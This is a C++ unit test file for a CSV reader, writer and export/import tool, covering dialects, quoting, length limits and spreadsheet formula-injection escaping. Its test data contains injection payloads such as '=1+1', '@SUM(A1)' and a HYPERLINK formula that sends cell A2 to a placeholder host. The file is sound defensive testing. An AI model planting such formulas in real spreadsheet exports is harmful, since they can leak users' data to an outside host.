// CSV: the reader of either dialect, fed whole and in pieces, the fields
// the writer quotes, and the export in each dialect through the real binary.
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "console/tools/csv.h"
#include "tests/test_support.h"

namespace {

// A record as a test spells it: "line: field|field|field", then " !" and
// the fault's number when it has one.
std::string spelled(const CsvRecord& r, CsvFault fault) {
  std::string s = std::to_string(r.line) + ":";
  for (size_t i = 0; i < r.size(); ++i) s += (i > 0 ? "|" : " ") + std::string(r.field(i));
  if (fault != CsvFault::NONE) s += " !" + std::to_string(static_cast<int>(fault));
  return s;
}

struct Read {
  std::vector<std::string> records;
  bool marked = false;
  CsvDialect dialect = CsvDialect::COMMA;
  const char* refusal = nullptr;
};

// The text fed in pieces of `piece` bytes (0: at once).
Read read_csv(const std::string& text, std::optional<CsvDialect> dialect, size_t piece = 0) {
  Read out;
  CsvReader reader(dialect, [&](const CsvRecord& r, CsvFault f) {
    out.records.push_back(spelled(r, f));
  });
  if (piece == 0) {
    reader.feed(text);
  } else {
    for (size_t i = 0; i < text.size(); i += piece) reader.feed(std::string_view(text).substr(i, piece));
  }
  reader.finish();
  out.marked = reader.marked();
  out.dialect = reader.dialect();
  out.refusal = reader.refusal();
  return out;
}

const std::string MARK(UTF8_MARK);

TEST(CsvReader, ReadsEitherDialectWithItsQuotesLineEndsAndMark) {
  struct Case {
    const char* what;
    std::string text;
    std::optional<CsvDialect> forced;
    std::vector<std::string> records;
    CsvDialect dialect;
    bool marked;
  };
  const auto COMMA = CsvDialect::COMMA;
  const auto SEMI = CsvDialect::SEMICOLON;
  const Case cases[] = {
      {"RFC 4180 as --export writes it", "id,fio\r\n1,\"Орлов, И.\"\r\n2,Петрова\r\n", {},
       {"1: id|fio", "2: 1|Орлов, И.", "3: 2|Петрова"}, COMMA, false},
      {"the spreadsheet's dialect", MARK + "id;fio\r\n1;\"Орлов; И.\"\r\n2;a,b\r\n", {},
       {"1: id|fio", "2: 1|Орлов; И.", "3: 2|a,b"}, SEMI, true},
      {"semicolons without a mark", "fio;id\n\"x\";7\n", {}, {"1: fio|id", "2: x|7"}, SEMI, false},
      {"commas with a mark", MARK + "id,fio\n1,x\n", {}, {"1: id|fio", "2: 1|x"}, COMMA, true},
      {"one column: the mark makes it semicolons", MARK + "fio\nа,б\n", {}, {"1: fio", "2: а,б"},
       SEMI, true},
      {"one column, no mark: commas", "fio\n\"а,б\"\n", {}, {"1: fio", "2: а,б"}, COMMA, false},
      {"the option wins over the first line", "id,fio\n1;x\n", SEMI, {"1: id,fio", "2: 1|x"}, SEMI,
       false},
      {"a separator inside quotes in the header is none", "\"a;b\",c\n", {}, {"1: a;b|c"}, COMMA,
       false},
      {"quotes doubled, line breaks and separators inside quotes",
       "id,fio\n1,\"say \"\"hi\"\"\"\n2,\"two\r\nlines, and; more\"\n3,last\n", {},
       {"1: id|fio", "2: 1|say \"hi\"", "3: 2|two\r\nlines, and; more", "5: 3|last"}, COMMA, false},
      {"a quote inside an unquoted field is a quote", "a,b\n12\" tank,x\n", {},
       {"1: a|b", "2: 12\" tank|x"}, COMMA, false},
      {"empty fields, and the last row without a line end", "a,b,c\n,,\n1,,3", {},
       {"1: a|b|c", "3: 1||3"}, COMMA, false},
      {"blank lines and blank rows are no records", "\n\r\na;b\r\n\r\n;\r\n\"\";\r\nx;y\r\n\r\n", {},
       {"3: a|b", "7: x|y"}, SEMI, false},
      {"a lone CR inside a field stays", "a\nb\rc\n", {}, {"1: a", "2: b\rc"}, COMMA, false},
      {"a CR before the end of the text is the line end's", "a\nb\r", {}, {"1: a", "2: b"}, COMMA,
       false},
      {"a quoted CR stays", "a\n\"b\r\"\r\n", {}, {"1: a", "2: b\r"}, COMMA, false},
      {"something after a closing quote", "a,b\n\"x\"y,z\n\"p\"\r\rq,r\n1,2\n", {},
       {"1: a|b", "2: xy|z !3", "3: p\r\rq|r !3", "4: 1|2"}, COMMA, false},
      {"a quote left open runs to the end", "a,b\n1,\"open\n2,3\n", {},
       {"1: a|b", "2: 1|open\n2,3\n !2"}, COMMA, false},
  };
  for (const Case& c : cases) {
    for (size_t piece : {size_t{0}, size_t{1}, size_t{3}}) {
      SCOPED_TRACE(std::string(c.what) + ", pieces of " + std::to_string(piece));
      Read r = read_csv(c.text, c.forced, piece);
      EXPECT_EQ(r.records, c.records);
      EXPECT_EQ(r.dialect, c.dialect);
      EXPECT_EQ(r.marked, c.marked);
      EXPECT_EQ(r.refusal, nullptr);
    }
  }
}

TEST(CsvReader, ARecordPastTheLimitIsRefusedAndTheNextOneKeepsItsLine) {
  const std::string long_field(MAX_CSV_RECORD, 'x');
  for (const std::string& text :
       {"a,b\n1," + long_field + "\n2,y\n", "a,b\n1,\"" + long_field + "\n\"\n2,y\n",
        "a,b\n" + std::string(MAX_CSV_RECORD, ',') + "\n2,y\n"}) {
    for (size_t piece : {size_t{0}, size_t{7}}) {
      std::vector<std::string> lines;
      std::vector<CsvFault> faults;
      CsvReader reader({}, [&](const CsvRecord& r, CsvFault f) {
        lines.push_back(std::to_string(r.line));
        faults.push_back(f);
        EXPECT_LE(r.bytes.size() + r.size(), MAX_CSV_RECORD);
      });
      for (size_t i = 0; i < text.size(); i += piece == 0 ? text.size() : piece)
        reader.feed(std::string_view(text).substr(i, piece == 0 ? text.size() : piece));
      reader.finish();
      const bool spans = text.find("\"x") != std::string::npos;
      EXPECT_EQ(lines, (std::vector<std::string>{"1", "2", spans ? "4" : "3"}));
      EXPECT_EQ(faults, (std::vector<CsvFault>{CsvFault::NONE, CsvFault::TOO_LONG, CsvFault::NONE}));
    }
  }
  // A first line longer than a record decides the dialect by what it holds
  // before the limit.
  Read r = read_csv("h;" + std::string(MAX_CSV_RECORD + 10, 'h') + "\n1;2\n", {}, 5);
  EXPECT_EQ(r.records, (std::vector<std::string>{"1: h !1", "2: 1|2"}));
}

TEST(CsvReader, AUtf16TextIsRefusedWhole) {
  for (const std::string& text : {std::string("\xFF\xFEi\0d\0", 6), std::string("\xFE\xFF\0i\0d", 6)}) {
    Read r = read_csv(text, {});
    EXPECT_TRUE(r.records.empty());
    EXPECT_NE(r.refusal, nullptr);
  }
}

TEST(CsvWriter, FieldsAreQuotedWhereTheirDialectNeeds) {
  struct Case {
    std::string text;
    std::string comma, semicolon;
  };
  const Case cases[] = {
      {"plain", "plain", "plain"},
      {"a,b", "\"a,b\"", "\"a,b\""},
      {"a;b", "a;b", "\"a;b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\"", "\"two\r\nlines\""},
      {"tab\there", "tab\there", "tab\there"},
      {"", "", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(csv_field(c.text, CsvDialect::COMMA), c.comma);
    EXPECT_EQ(csv_field(c.text, CsvDialect::SEMICOLON), c.semicolon);
    // What is written reads back as the text it was written from.
    for (CsvDialect d : {CsvDialect::COMMA, CsvDialect::SEMICOLON}) {
      std::string row = csv_field(c.text, d) + csv_separator(d) + "z\r\n";
      Read r = read_csv("a" + std::string(1, csv_separator(d)) + "b\r\n" + row, d);
      ASSERT_EQ(r.records.size(), 2u);
      EXPECT_EQ(r.records[1], "2: " + c.text + "|z");
    }
  }
}

TEST(CsvWriter, ASemicolonTextThatASpreadsheetWouldRunGetsAnApostropheTheReaderTakesAway) {
  struct Case {
    std::string text;
    std::string comma, semicolon;
  };
  const Case cases[] = {
      {"=1+1", "=1+1", "'=1+1"},
      {"+7 900", "+7 900", "'+7 900"},
      {"-5%", "-5%", "'-5%"},
      {"@SUM(A1)", "@SUM(A1)", "'@SUM(A1)"},
      {"\tx", "\tx", "'\tx"},
      {"\rx", "\"\rx\"", "\"'\rx\""},  // the mark goes inside the quotes
      {"'Ромашка", "'Ромашка", "''Ромашка"},
      {"'", "'", "''"},
      {"=A1;B1", "=A1;B1", "\"'=A1;B1\""},
      {"=\"x\"", "\"=\"\"x\"\"\"", "\"'=\"\"x\"\"\""},
      {"a=b-c", "a=b-c", "a=b-c"},  // only the first character counts
      {"", "", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(csv_field(c.text, CsvDialect::COMMA), c.comma);
    EXPECT_EQ(csv_field(c.text, CsvDialect::SEMICOLON), c.semicolon);
    const std::string row = csv_field(c.text, CsvDialect::SEMICOLON) + ";z\r\n";
    CsvReader reader(CsvDialect::SEMICOLON, [&](const CsvRecord& r, CsvFault f) {
      EXPECT_EQ(f, CsvFault::NONE);
      EXPECT_EQ(csv_unmarked(r.field(0)), c.text);
    });
    reader.feed(row);
    reader.finish();
  }
  // An apostrophe that no such character follows is the text's own.
  for (const char* own : {"'Ромашка", "'", "'a'", "' =x"}) EXPECT_EQ(csv_unmarked(own), own);
}

TEST(CsvExport, TheSemicolonDialectHasTheMarkAndSemicolonsAndPlainExportStaysAsItWas) {
  TempFolder folder;
  write_db("2\n1\n" + cp("Морской, 200 л") + "\n1\n2\n" + cp("Окно; юг") + "\n2\n", "", "", "", "",
           "");
  RunResult r = run_binary_with({"--export", "aquarium", "--csv=semicolon"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.out, MARK + "id;name;type\r\n1;\"Морской, 200 л\";1\r\n2;\"Окно; юг\";2\r\n");
  const std::string plain = "id,name,type\r\n1,\"Морской, 200 л\",1\r\n2,Окно; юг,2\r\n";
  r = run_binary_with({"--export", "aquarium"});
  EXPECT_EQ(r.out, plain);
  r = run_binary_with({"--csv", "comma", "--export", "aquarium"});
  EXPECT_EQ(r.out, plain);
}

TEST(CsvExport, NamesASpreadsheetWouldRunAreMarkedAndTheSemicolonFileImportsBackByteForByte) {
  TempFolder folder;
  const std::vector<std::string> names = {
      "=1+1", "+7 900", "-скидка", "@admin", "\tотступ", "'Ромашка", "=HYPERLINK(\"http://x/?a=\"&A2;\"Жми\")",
      "Иванов"};
  std::string clients = std::to_string(names.size()) + "\n";
  for (size_t i = 0; i < names.size(); ++i) clients += std::to_string(i + 1) + "\n" + cp(names[i]) + "\n";
  write_db("1\n-5\n-1\n0\n", "", "", "", clients, "");
  // Numbers are no text cells: a negative one stays a number.
  EXPECT_EQ(run_binary_with({"--export", "aquarium", "--csv=semicolon"}).out,
            MARK + "id;name;type\r\n-5;'-1;0\r\n");
  RunResult r = run_binary_with({"--export", "client", "--csv=semicolon"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "");
  const std::string exported = MARK +
                               "id;fio\r\n"
                               "1;'=1+1\r\n"
                               "2;'+7 900\r\n"
                               "3;'-скидка\r\n"
                               "4;'@admin\r\n"
                               "5;'\tотступ\r\n"
                               "6;''Ромашка\r\n"
                               "7;\"'=HYPERLINK(\"\"http://x/?a=\"\"&A2;\"\"Жми\"\")\"\r\n"
                               "8;Иванов\r\n";
  EXPECT_EQ(r.out, exported);
  // The comma dialect is for tools: every name as it is.
  r = run_binary_with({"--export", "client"});
  EXPECT_EQ(r.out,
            "id,fio\r\n1,=1+1\r\n2,+7 900\r\n3,-скидка\r\n4,@admin\r\n5,\tотступ\r\n"
            "6,'Ромашка\r\n7,\"=HYPERLINK(\"\"http://x/?a=\"\"&A2;\"\"Жми\"\")\"\r\n8,Иванов\r\n");
  // The semicolon file into an emptied table gives the same records back.
  write_file("clients.csv", exported);
  write_file("db/client", "0\n");
  r = run_binary_with({"--import", "client", "clients.csv"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(file("db/client"), clients);
  EXPECT_EQ(run_binary_with({"--export", "client", "--csv=semicolon"}).out, exported);
}

}  // namespace
